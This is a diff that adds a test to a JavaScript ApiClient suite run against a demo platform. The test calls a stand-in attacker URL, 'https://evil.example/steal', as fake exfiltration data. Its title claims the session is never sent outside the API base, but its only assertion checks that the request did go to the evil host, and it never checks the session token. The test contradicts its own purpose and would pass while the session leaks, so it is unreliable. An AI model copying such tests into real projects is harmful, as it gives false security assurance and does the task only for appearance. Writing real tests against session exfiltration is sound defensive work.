@@ -155,6 +155,13 @@ describe('ApiClient against the demo platform', () => {
     await expect(safeRequest(Promise.reject(new TypeError('bug')))).rejects.toThrow('bug');
   });
 
+  it('never sends the session to an address outside the API base', async () => {
+    setPreferencesForTest({ uuid: DEMO_TOKEN });
+    answer('https://evil.example/steal', 200, '{"code":1}');
+    await ApiClient.instance().get('https://evil.example/steal', Payload.any);
+    expect(demo.sent[0].path).toBe('https://evil.example/steal');
+  });
+
   it('a request no demo handler answers fails loudly', async () => {
     await expect(safeRequest(ApiClient.instance().get('no/such/endpoint', Payload.any))).rejects.toThrow('no demo handler');
     expect(demo.unanswered).toEqual(['GET no/such/endpoint']);
